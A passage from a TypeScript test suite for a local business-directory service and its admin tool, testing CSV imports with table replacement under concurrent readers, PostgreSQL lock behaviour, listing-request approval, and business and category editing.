      assert.equal(
        (
          await service.post('register_business.php', {
            company_name: 'Approved',
            email: 'a@example.pt',
            message: 'List us',
          })
        ).status,
        200,
      );
      const [request] = JSON.parse((await tool('registrations', '--json')).stdout) as {
        id: number;
      }[];
      const approved = await tool(
        'approve',
        String(request.id),
        '--lat',
        '10.03',
        '--lng',
        '10',
        '--category',
        'Restaurants',
      );
      assert.equal(approved.status, 0, approved.stderr);
      const full = (
        await storedRows<{ id: number }>(dbPath, "SELECT id FROM business WHERE name = 'Full'")
      )[0].id;
      const cleared = [
        'address',
        'phone',
        'open-time',
        'close-time',
        'closing-days',
        'website',
        'facebook',
        'google',
        'linkedin',
        'instagram',
        'services',
        'rating',
        'logo',
        'photos',
      ].flatMap((option) => [`--${option}`, option === 'rating' ? 'NA' : '']);
      const corrected = await tool('business', 'set', String(full), ...cleared);
      assert.equal(corrected.status, 0, corrected.stderr);

      const ids = await storedRows<{ id: number; name: string }>(
        dbPath,
        'SELECT id, name FROM business ORDER BY id',
      );
      const nearby = await service.get('home.php?latitude=10&longitude=10');
      const listed = nearby.body.business_arr as Record<string, unknown>[];
      for (const name of ['Seeded', 'Imported', 'Approved', 'Full']) {
        const id = ids.find((b) => b.name === name)?.id;
        const detail = await service.get(`get_all_business.php?business_id=${id}`);
        assert.equal(detail.body.business_name, name);
        for (const [field, value] of Object.entries(absentDetail))
          assert.deepEqual(detail.body[field], value, `${name}: ${field}`);
        const entry = listed.find((b) => b.business_id === id);
        assert.ok(entry, name);
        for (const field of ['business_logo', 'post_image_arr', 'location', 'contact_no', 'rating'])
          assert.equal(entry[field], 'NA', `${name} in home.php: ${field}`);
      }
    } finally {
      await service.stop();
    }
  });
});

/** The service's command run beside the service in this process, without blocking it. */
const runAsync = async (dbPath: string, args: string[]) => {
  // A DATABASE_URL from outside is taken out of the child's environment, which gets one only when
  // this run tests PostgreSQL. Otherwise the command could work on a different store from the
  // service beside it.
  const { DATABASE_URL: _outside, ...env } = process.env;
  const pg = storeUnderTest === 'postgres' ? await postgresFor(dbPath) : undefined;
  const child = spawn(
    process.execPath,
    [
      require.resolve('tsx/cli'),
      path.join(serverRoot, 'src', 'cli', 'service.ts'),
      ...args,
      ...(pg ? [] : ['--db', dbPath]),
    ],
    { env: pg ? { ...env, DATABASE_URL: pg } : env },
  );
  let stderr = '';
  let stdout = '';
  child.stderr.on('data', (chunk: Buffer) => (stderr += chunk.toString()));
  child.stdout.on('data', (chunk: Buffer) => (stdout += chunk.toString()));
  // The status is null when a signal ended the child, so a test comparing it with 0 fails in that
  // case too. The promise never rejects because of a failed command; callers must look at the
  // status.
  return new Promise<{ status: number | null; stdout: string; stderr: string }>((resolve) =>
    child.on('exit', (status) => resolve({ status, stdout, stderr })),
  );
};

describe('import --replace', () => {
  // Builds a directory whose businesses, category and service all start with one letter, so a
  // single letter tells which import a name came from.
  const town = (prefix: string, count: number) =>
    [
      header,
      ...Array.from({ length: count }, (_, i) => {
        // The shops form a grid 40 wide with steps of 0.002 degrees around the position the
        // readers ask for. Shop 0 lies at 37.05024, -95.752891 and shop 820 exactly in the middle,
        // so all are within a few kilometres.
        const lat = 37.09024 + ((i % 40) - 20) * 0.002;
        const lng = -95.712891 + (Math.floor(i / 40) - 20) * 0.002;
        // The rating runs from 0 to 4.9 and starts over every 50 shops, which keeps it inside the
        // accepted range of 0 to 5.
        return row({
          external_id: `${prefix}-${i}`,
          name: `${prefix} shop ${i}`,
          latitude: lat.toFixed(6),
          longitude: lng.toFixed(6),
          category: `${prefix} goods`,
          services: `${prefix} service`,
          rating: String((i % 50) / 10),
        });
      }),
    ].join('\n');

  it('swaps the whole directory while readers are answered from one or the other', async () => {
    const d = directory();
    // The first import replaces too, so that the demo business is gone. Its name starts with P,
    // and an answer holding it would be counted as a mixture.
    assert.equal(
      (await d.tool('import', write(d.dir, 'a.csv', town('A', 1500)), '--replace')).status,
      0,
    );
    const service = await startService({ dir: d.dir, imagesDir: await sharedImages() });
    try {
      let reading = true;
      const seen = { A: 0, B: 0 };
      // Problems are collected and checked at the end, so a reader that meets one goes on reading
      // and the service is still stopped in order.
      const failures: string[] = [];
      const reader = async () => {
        while (reading) {
          const home = await service.get('home.php?latitude=37.09024&longitude=-95.712891');
          if (home.status !== 200 || home.body.success !== 'true') {
            failures.push(`home.php answered ${home.status}`);
            continue;
          }
          // Businesses and categories of the same answer are put together, because an answer that
          // read one before the swap and the other after it would hold both letters.
          const names = [
            ...(home.body.business_arr as { business_name: string }[]).map((b) => b.business_name),
            ...(home.body.category_arr as { name: string }[]).map((c) => c.name),
          ];
          // A whole answer gives exactly one letter. Two mean a mixture, and none means an empty
          // directory was visible during the swap; both count as failures.
          const prefixes = new Set(names.map((name) => name[0]));
          if (prefixes.size !== 1) failures.push(`one answer held ${[...prefixes].join(' and ')}`);
          else seen[[...prefixes][0] as 'A' | 'B'] += 1;
        }
      };
      // Each reader sends its next request only after the last was answered, so four requests are
      // under way at a time while the import runs.
      const readers = Array.from({ length: 4 }, reader);
      const replaced = await runAsync(d.dbPath, [
        'import',
        write(d.dir, 'b.csv', town('B', 1500)),
        '--replace',
      ]);
      // A few more answers after the swap.
      const after = seen.B;
      // Waits for 20 further answers from the new directory: with 12 seen so far, until there are
      // 32. A recorded failure ends the wait early, and setImmediate gives the readers, which
      // share this event loop, their turn.
      while (seen.B < after + 20 && failures.length === 0)
        await new Promise((r) => setImmediate(r));
      // Must come before the wait for the readers, whose loops end only when they see this flag.
      reading = false;
      await Promise.all(readers);
      assert.equal(replaced.status, 0, replaced.stderr);
      assert.match(replaced.stdout, /1,500 added, 0 changed, 0 unchanged, 1,500 removed/);
      assert.deepEqual(failures, []);
      // Without answers from both directories the test would prove nothing about the swap, as the
      // readers would have been active only before it or only after it.
      assert.ok(seen.A > 0 && seen.B > 0, JSON.stringify(seen));
      const categories = await service.get('get_all_category.php');
      assert.deepEqual(
        (categories.body.category_arr as { name: string }[]).map((c) => c.name),
        ['B goods'],
      );
    } finally {
      await service.stop();
    }
  });
});

describe('import --replace, the swap beside a reader', () => {
  // A reader that holds one table and then asks for another, in the opposite order to the one in
  // which the swap would take them one by one.
  it(
    'neither fails when a reader holds the categories and then asks for the businesses',
    { skip: storeUnderTest !== 'postgres' && 'the swap of tables is PostgreSQL’s' },
    async () => {
      const d = directory();
      const town = (prefix: string) =>
        [
          header,
          row({
            external_id: `${prefix}-1`,
            name: `${prefix} shop`,
            latitude: '38.71',
            longitude: '-9.14',
            category: `${prefix} goods`,
            services: `${prefix} service`,
          }),
        ].join('\n');
      assert.equal(
        (await d.tool('import', write(d.dir, 'a.csv', town('A')), '--replace')).status,
        0,
      );
      // Two connections are needed: one holds its transaction open, and the other watches the
      // locks from outside without adding any to that transaction.
      const reader = await postgresClient(d.dbPath);
      const watcher = await postgresClient(d.dbPath);
      try {
        // In PostgreSQL a SELECT locks its table against being replaced until the transaction
        // ends. Without BEGIN the lock on category would be released as soon as the count was
        // answered.
        await reader.query('BEGIN');
        await reader.query('SELECT count(*) FROM category');
        // Not awaited here: the import cannot finish while the reader holds category, so waiting
        // for it at this point would never end.
        const replacing = runAsync(d.dbPath, [
          'import',
          write(d.dir, 'b.csv', town('B')),
          '--replace',
        ]);
        // The swap waits for the categories the reader holds.
        const waiting = async () =>
          (
            await watcher.query<{ n: number }>(
              `SELECT count(*)::integer AS n FROM pg_locks
                 WHERE NOT granted AND mode = 'AccessExclusiveLock' AND relation = 'category'::regclass`,
            )
          ).rows[0].n > 0;
        // The reader may go on only once the swap is really queued for its exclusive lock, so
        // pg_locks is asked every 20 ms, for a minute at most. A fixed pause could be too short
        // and let the test pass without the conflict.
        const until = Date.now() + 60_000;
        while (!(await waiting())) {
          assert.ok(Date.now() < until, 'the swap never came to wait for the categories');
          await new Promise((r) => setTimeout(r, 20));
        }
        // The critical step. Had the swap already locked business while waiting for category, each
        // side would now wait for the other, and PostgreSQL would end one of them with a deadlock
        // error. The reader still gets the old directory.
        const names = await reader.query<{ name: string }>('SELECT name FROM business');
        assert.deepEqual(
          names.rows.map((b) => b.name),
          ['A shop'],
        );
        // Ends the transaction and releases the table, which lets the swap proceed. Awaiting the
        // import before this would hang.
        await reader.query('COMMIT');
        const replaced = await replacing;
        assert.equal(replaced.status, 0, replaced.stderr);
        assert.deepEqual(await d.rows('SELECT name FROM business'), [{ name: 'B shop' }]);
      } finally {
        await reader.end();
        await watcher.end();
      }
    },
  );
});

describe('reading a large file in pieces', () => {
  // Asks for pieces of 64 bytes, shorter than the header line alone, so the cuts fall inside rows
  // and quoted cells. Rows are collected in the order they arrive, so a comparison of two readings
  // checks their order as well.
  const read = async (file: string, threads: number) => {
    const out: unknown[] = [];
    for await (const message of checkedRows(file, { threads, piecesFrom: 0, pieceBytes: 64 }))
      if (message.kind === 'rows') out.push(...message.rows);
    return out;
  };
  // Turns the outcome into text, so that readings with different numbers of threads can be
  // compared directly. A reading that unexpectedly succeeds gives the word read, which no expected
  // error matches.
  const refusal = (file: string, threads: number) =>
    read(file, threads).then(
      () => 'read',
      (error: Error) => `${error.constructor.name}: ${error.message}`,
    );

  it('gives the rows, their numbers and their problems as one reading does', async () => {
    const dir = tempDir();
    const lines = ['', header];
    // Mixes what could mislead a reader starting in the middle of a file: blank lines, rows with
    // too few fields, doubled quotes, line breaks inside quotes and latitudes out of range.
    for (let i = 0; i < 120; i += 1)
      lines.push(
        i % 17 === 5
          ? ''
          : i % 23 === 7
            ? 'too,few,fields'
            : row({
                external_id: `r-${i}`,
                name: i % 3 === 0 ? `"Café ""Zé"" ${i}"` : `Shop ${i}`,
                address: i % 4 === 0 ? `"Rua ${i},\r\n2º andar"` : `Road ${i}`,
                latitude: i % 19 === 3 ? '91' : '38.71',
                longitude: '-9.14',
                category: 'Shops',
                services: '"Delivery|Gifts, wrapped"',
              }),
      );
    const file = write(dir, 'big.csv', `\uFEFF${lines.join('\r\n')}\r\n`);
    const whole = await read(file, 1);
    // Of the 120 turns, seven give a blank line (5, 22, 39, 56, 73, 90 and 107), which is no row.
    // The other 113 all count, including those with too few fields or a latitude of 91, because
    // bad rows are handed on with their problems.
    assert.equal(whole.length, 113);
    assert.deepEqual(await read(file, 3), whole);

    // The quote in the middle of an unquoted cell makes the file unreadable as CSV. It comes after
    // 60 ordinary lines, so with small pieces the error lies far from the start of the file.
    const stray = write(
      dir,
      'stray.csv',
      `${lines.slice(0, 60).join('\r\n')}\r\nx,5" pipe,,,1,1,c\r\n`,
    );
    const told = await refusal(stray, 1);
    assert.match(told, /^InputError: .*Opening Quote/);
    // The whole message must be equal, so any position it gives has to refer to the file and not
    // to the piece in which the error was found.
    assert.equal(await refusal(stray, 3), told);
  });
});

describe('import --replace, what it keeps', () => {
  // The business tables' indexes and constraints, which a replacing import builds again.
  const schema = (d: ReturnType<typeof directory>) =>
    storeUnderTest === 'postgres'
      ? d.rows(
          `SELECT c.relname AS name, pg_get_indexdef(i.indexrelid) AS definition FROM pg_index AS i
             JOIN pg_class AS c ON c.oid = i.indexrelid
            WHERE i.indrelid::regclass::text IN ('business', 'business_service', 'business_photo')
           UNION ALL
           SELECT conname, pg_get_constraintdef(oid) FROM pg_constraint
            WHERE conrelid::regclass::text IN ('business', 'business_service', 'business_photo')
           UNION ALL
           SELECT relname, relkind::text FROM pg_class WHERE relname LIKE 'business%seq'
           ORDER BY 1, 2`,
        )
      : d.rows("SELECT name, sql FROM sqlite_schema WHERE name NOT LIKE 'sqlite_%' ORDER BY name");

  it('keeps the ids, lists and schema of the businesses it names and numbers new ones after', async () => {
    const d = directory();
    // The given cells are spread last, so they override the defaults and each row below states
    // only how it differs.
    const shop = (
      id: string,
      cells: Partial<Record<(typeof listingColumns)[number], string>> = {},
    ) =>
      row({
        external_id: id,
        name: `Shop ${id}`,
        latitude: '38.71',
        longitude: '-9.14',
        category: 'Shops',
        services: 'Delivery|Gifts',
        photos: '',
        ...cells,
      });
    const first = write(
      d.dir,
      'first.csv',
      [header, shop('k1'), shop('k2'), shop('k3')].join('\n'),
    );
    assert.equal((await d.tool('import', first)).status, 0);
    // Taken after the first import and before the replacing one, so the comparison further down
    // concerns the replacement alone.
    const before = await schema(d);
    // Maps external ids to the store's ids, with the demo business, which has none, under the name
    // demo. Number makes the ids comparable whatever type the database driver returns.
    const ids = async () =>
      Object.fromEntries(
        (
          await d.rows<{ id: number; external_id: string | null }>(
            'SELECT id, external_id FROM business',
          )
        ).map((b) => [b.external_id ?? 'demo', Number(b.id)]),
      );
    const old = await ids();
    // Compared with the first file, k2 is the same, k3 has a new phone and fewer services, k4 is
    // new and k1 is left out.
    const second = write(
      d.dir,
      'second.csv',
      [
        header,
        shop('k2'),
        shop('k3', { phone: '555 0103', services: 'Gifts' }),
        shop('k4', { category: 'Stalls', services: 'Repairs' }),
      ].join('\n'),
    );
    const replaced = await d.tool('import', second, '--replace');
    // The two removed are k1 and the demo business, as neither is named in the new file.
    assert.match(replaced.stdout, /1 added, 1 changed, 1 unchanged, 2 removed/, replaced.stderr);
    const now = await ids();
    assert.deepEqual(Object.keys(now).sort(), ['k2', 'k3', 'k4']);
    assert.equal(now.k2, old.k2);
    assert.equal(now.k3, old.k3);
    // The new id must lie above all earlier ones, those of the removed businesses included, so an
    // id once given to a business never comes to mean another.
    assert.ok(now.k4 > Math.max(...Object.values(old)), JSON.stringify({ old, now }));
    // Checks the links themselves: k3 must have lost Delivery, and no link of a removed business
    // may remain.
    const lists = await d.rows<{ external_id: string; name: string }>(
      `SELECT b.external_id, s.name FROM business_service AS bs JOIN business AS b ON b.id = bs.business_id
         JOIN service AS s ON s.id = bs.service_id ORDER BY b.external_id, bs.position`,
    );
    assert.deepEqual(
      lists.map((l) => `${l.external_id} ${l.name}`),
      ['k2 Delivery', 'k2 Gifts', 'k3 Gifts', 'k4 Repairs'],
    );
    // The demo business's category and services went with it.
    assert.deepEqual(
      (await d.rows<{ name: string }>('SELECT name FROM category ORDER BY name')).map(
        (c) => c.name,
      ),
      ['Shops', 'Stalls'],
    );
    assert.deepEqual(await schema(d), before);
    // The next business gets the next id, and the constraints hold.
    const added = await d.tool(
      'import',
      write(d.dir, 'third.csv', [header, shop('k5')].join('\n')),
    );
    assert.equal(added.status, 0, added.stderr);
    // Exactly one more than the last id, which shows that the numbering continues correctly after
    // the tables were replaced. This import runs without --replace, so k4 is still there.
    assert.equal((await ids()).k5, now.k4 + 1);
    // The category still holds k4, so its removal has to be refused.
    const removed = await d.tool('category', 'remove', 'Stalls');
    assert.equal(removed.status, 1);
    assert.match(removed.stderr, /still has 1 business/);
  });
});

describe('listing requests', () => {
  it('approves a request into a listed business and rejects another, keeping status and time', async () => {
    const d = directory();
    const service = await startService({ dir: d.dir, imagesDir: await sharedImages() });
    try {
      for (const company of ['Padaria Flor', 'Spam Inc'])
        assert.equal(
          (
            await service.post('register_business.php', {
              company_name: company,
              email: 'owner@example.pt',
              message: 'Please list us',
            })
          ).status,
          200,
        );
      const listed = JSON.parse(
        (await d.tool('registrations', '--status', 'new', '--json')).stdout,
      ) as {
        id: number;
        company_name: string;
        status: string;
      }[];
      assert.deepEqual(
        listed.map((r) => [r.company_name, r.status]),
        [
          ['Padaria Flor', 'new'],
          ['Spam Inc', 'new'],
        ],
      );
      const [flor, spam] = listed.map((r) => String(r.id));
      const approve = (...options: string[]) => d.tool('approve', flor, ...options);
      const at = ['--lat', '38.7', '--lng', '-9.1'];
      const before = await d.snapshot();
      // Every option missing is named at once; a misspelt one is named with the one meant.
      const incomplete = await approve('--category', 'Padarias');
      assert.equal(incomplete.status, 1);
      assert.match(incomplete.stderr, /^approve needs --lat, --lng$/m);
      const misspelt = await approve('--open_time', '09:00');
      assert.match(misspelt.stderr, /^unknown option --open_time: did you mean --open-time\?$/m);
      const outOfRange = await approve('--lat', '98', '--lng', '-9.1', '--category', 'Padarias');
      assert.match(outOfRange.stderr, /column latitude: 98 is out of range/);
      // A category the directory lacks is made only when asked for.
      const unknown = await approve(...at, '--category', 'Padarias');
      assert.equal(unknown.status, 1);
      assert.match(unknown.stderr, /there is no category "Padarias".*--new-category/);
      const close = await approve(...at, '--category', 'restaurant');
      assert.match(close.stderr, /there is no category "restaurant"; did you mean "Restaurants"\?/);
      assert.deepEqual(await d.snapshot(), before);

      const approved = await approve(
        '--lat',
        '38.7223',
        '--lng',
        '-9.1393',
        '--category',
        'Padarias',
        '--new-category',
        '--phone',
        '+351 21 555 0300',
      );
      assert.equal(approved.status, 0, approved.stderr);
      const businessId = Number(/business (\d+)/.exec(approved.stdout)?.[1]);
      const detail = await service.get(`get_all_business.php?business_id=${businessId}`);
      assert.equal(detail.body.business_name, 'Padaria Flor');
      assert.equal(detail.body.contact_no, '+351 21 555 0300');
      const nearby = await service.get('home.php?latitude=38.7223&longitude=-9.1393');
      assert.equal(
        (nearby.body.business_arr as { business_id: number }[])[0].business_id,
        businessId,
      );

      assert.equal((await d.tool('reject', spam)).status, 0);
      const again = await approve(...at, '--category', 'Padarias');
      assert.match(
        again.stderr,
        new RegExp(`listing request ${flor} is already approved \\(business ${businessId}\\)`),
      );
      assert.match((await d.tool('reject', flor)).stderr, /is already approved/);
      assert.match((await d.tool('reject', '999')).stderr, /there is no listing request 999/);

      const all = JSON.parse((await d.tool('registrations', '--json')).stdout) as {
        status: string;
        status_changed_at: string | null;
        business_id: number | null;
      }[];
      assert.deepEqual(
        all.map((r) => [r.status, r.business_id]),
        [
          ['approved', businessId],
          ['rejected', null],
        ],
      );
      for (const r of all)
        assert.ok(Math.abs(Date.parse(String(r.status_changed_at)) - Date.now()) < 120_000);
      const rejected = await d.tool('registrations', '--status', 'rejected');
      assert.match(rejected.stdout, /^1 listing request\n/);
      assert.match(
        rejected.stdout,
        / {2}status: {2}rejected \d{4}-\d\d-\d\dT.*\n {2}company: Spam Inc/,
      );
    } finally {
      await service.stop();
    }
  });

  it(
    'keeps the requests stored before the status existed, as new',
    { skip: storeUnderTest !== 'sqlite' },
    async () => {
      const dir = tempDir();
      const dbPath = fixtureDatabase(dir, []);
      // The fixture is created with the current schema. Its file is deleted so that an older
      // database can be built under the same path.
      fs.rmSync(dbPath);
      const db = openDatabase(dbPath);
      // Stops at schema version 2, in which a request has no status yet.
      migrate(db, 2);
      // One category is enough for isSeeded to regard the database as filled, so it does not pass
      // for an empty directory waiting for demo data.
      db.prepare(
        "INSERT INTO category (id, name, image, position) VALUES (1, 'Cafés', NULL, 0)",
      ).run();
      db.prepare(
        "INSERT INTO registration (company_name, email, message, created_at) VALUES ('Old Co', 'a@b.pt', 'hi', '2025-01-02T03:04:05.000Z')",
      ).run();
      // Closed before the command opens the same file, so that the command finds a finished
      // database with no other connection to it.
      db.close();
      // An ordinary command is enough to bring the old schema up to date. The stored request keeps
      // its id and its time, gets the status new, and has neither a time of change nor a business.
      const listed = await command(dbPath, ['registrations', '--json']);
      assert.equal(listed.status, 0, listed.stderr);
      assert.deepEqual(JSON.parse(listed.stdout), [
        {
          id: 1,
          company_name: 'Old Co',
          email: 'a@b.pt',
          message: 'hi',
          created_at: '2025-01-02T03:04:05.000Z',
          status: 'new',
          status_changed_at: null,
          business_id: null,
        },
      ]);
    },
  );
});

describe('businesses and categories', () => {
  it('shows, corrects and removes a business; bad values change nothing', async () => {
    const d = directory();
    const shown = await d.tool('business', 'show', '1');
    assert.match(shown.stdout, /^ {2}name {10}Pizza Corner$/m);
    const before = await d.snapshot();
    // Each pair is a command's arguments and the message expected. Business 2 does not exist
    // because the fixture holds a single one, so that case tests an unknown id.
    for (const [args, message] of [
      [['set', '1', '--website', 'ftp://x'], /column website: "ftp:\/\/x" is not a web address/],
      [['set', '1', '--lng', '200'], /column longitude: 200 is out of range/],
      [['set', '1', '--colour', 'red'], /unknown option --colour/],
      [['set', '2', '--phone', '1'], /there is no business 2/],
      [['show', 'x'], /the business must be a whole number/],
    ] as const) {
      const result = await d.tool('business', ...args);
      assert.equal(result.status, 1, args.join(' '));
      assert.match(result.stderr, message);
    }
    assert.deepEqual(await d.snapshot(), before);

    // The category Pizzerias does not exist yet in this directory, so setting it also creates it.
    // Options not given leave their columns alone, which the unchanged name below confirms.
    const set = await d.tool(
      'business',
      'set',
      '1',
      '--phone',
      '+1 620 555 0111',
      '--services',
      'Delivery|Catering',
      '--category',
      'Pizzerias',
    );
    assert.equal(set.status, 0, set.stderr);
    const json = JSON.parse((await d.tool('business', 'show', '1', '--json')).stdout) as Record<
      string,
      string
    >;
    assert.deepEqual(
      [json.phone, json.services, json.category, json.name],
      ['+1 620 555 0111', 'Delivery|Catering', 'Pizzerias', 'Pizza Corner'],
    );
    assert.equal((await d.tool('business', 'remove', '1')).status, 0);
    assert.deepEqual(await d.rows('SELECT id FROM business'), []);
    // Removing the business must take its service links along, or they would point to a business
    // that is gone.
    assert.deepEqual(await d.rows('SELECT * FROM business_service'), []);
  });

  it('refuses to remove a category that has businesses unless they move, and keeps their services', async () => {
    const d = directory();
    const [restaurants] = await d.rows<{ id: number; name: string }>(
      'SELECT id, name FROM category WHERE id = 1',
    );
    const before = await d.snapshot();
    // Named here by its name and further down by its number; the command takes either.
    const refused = await d.tool('category', 'remove', restaurants.name);
    assert.equal(refused.status, 1);
    assert.match(refused.stderr, /category 1 still has 1 business; name another with --move-to/);
    assert.match(
      (await d.tool('category', 'add', 'Cafés')).stderr,
      /already a category named "Cafés"/,
    );
    assert.match(
      (await d.tool('category', 'rename', '1', 'Cafés')).stderr,
      /already a category named "Cafés"/,
    );
    // Moving the businesses into the very category that is to be removed would leave them without
    // one, so it is refused.
    assert.match(
      (await d.tool('category', 'remove', '1', '--move-to', '1')).stderr,
      /names the category being removed/,
    );
    assert.deepEqual(await d.snapshot(), before);

    // Names are compared and not ids, because a service belongs to one category and the move may
    // give the business services of the new category that have the same names.
    const servicesBefore = await d.rows<{ name: string }>(
      'SELECT s.name FROM business_service AS bs JOIN service AS s ON s.id = bs.service_id WHERE bs.business_id = 1 ORDER BY bs.position',
    );
    assert.equal((await d.tool('category', 'add', 'Pizzerias')).status, 0);
    const moved = await d.tool('category', 'remove', '1', '--move-to', 'Pizzerias');
    assert.equal(moved.status, 0, moved.stderr);
    assert.match(moved.stdout, /1 business moved/);
    const [business] = await d.rows<{ category: string }>(
      'SELECT c.name AS category FROM business AS b JOIN category AS c ON c.id = b.category_id WHERE b.id = 1',
    );
    assert.equal(business.category, 'Pizzerias');
    const servicesAfter = await d.rows<{ name: string; category_id: number }>(
      'SELECT s.name, s.category_id FROM business_service AS bs JOIN service AS s ON s.id = bs.service_id WHERE bs.business_id = 1 ORDER BY bs.position',
    );
    assert.deepEqual(
      servicesAfter.map((s) => s.name),
      servicesBefore.map((s) => s.name),
    );
    assert.equal((await d.tool('category', 'rename', 'Pizzerias', 'Pizza')).status, 0);
    assert.match((await d.tool('category', 'list')).stdout, /Pizza {2}\(1 business\)/);
    // Asks for the old id and not the name, which shows that the row itself is gone and was not
    // merely renamed.
    assert.deepEqual(await d.rows('SELECT id FROM category WHERE id = 1'), []);
  });
});
